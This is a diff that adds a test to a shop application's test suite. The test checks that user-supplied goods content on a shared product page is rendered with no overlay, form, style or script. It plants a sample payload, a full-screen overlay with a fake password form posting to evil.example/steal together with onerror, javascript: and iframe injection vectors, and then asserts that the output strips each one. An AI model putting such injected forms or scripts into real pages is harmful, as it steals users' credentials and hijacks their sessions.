@@ -128,6 +128,35 @@ describe('shared goods page', () => {
     expect(views(guide.userid)).toBe(before + 1)
   })
 
+  it('draws the goods content as the app does: no overlay, form, style or script', async () => {
+    const id = goodsId('北欧落地灯')
+    const before = s.db.prepare('SELECT content FROM goods WHERE id = ?').pluck().get(id) as string
+    const attack = `<p>好灯</p>
+<div style="position:fixed;inset:0;z-index:9999;background:#fff" class="cover" id="x">
+  <form action="https://evil.example/steal"><input type="password" name="pw"><button>登录</button></form>
+</div>
+<img src="x" onerror="alert(1)"><a href="javascript:alert(1)">点我</a><a href="https://ok.example/">说明</a>
+<style>body{display:none}</style><iframe src="https://evil.example/"></iframe>`
+    s.db.prepare('UPDATE goods SET content = ? WHERE id = ?').run(attack, id)
+    const res = await s.app.inject({ method: 'GET', url: `/shop_goods_v.php?id=${id}` })
+    s.db.prepare('UPDATE goods SET content = ? WHERE id = ?').run(before, id)
+    const content = res.body.slice(res.body.indexOf('<div class="content">'))
+    expect(content).toContain('<p>好灯</p>')
+    expect(content).toContain('href="https://ok.example/"')
+    for (const bad of [
+      'position:fixed',
+      '<form',
+      '<input',
+      '<button',
+      'onerror',
+      'javascript:',
+      '<style',
+      '<iframe',
+      'class="cover"',
+    ])
+      expect(content, bad).not.toContain(bad)
+  })
+
   it.each([
     ['an unknown sharer', (uid: number) => `id=${goodsId('北欧落地灯')}&uid=${uid + 9999}`, 200],
     ['no sharer', () => `id=${goodsId('北欧落地灯')}`, 200],
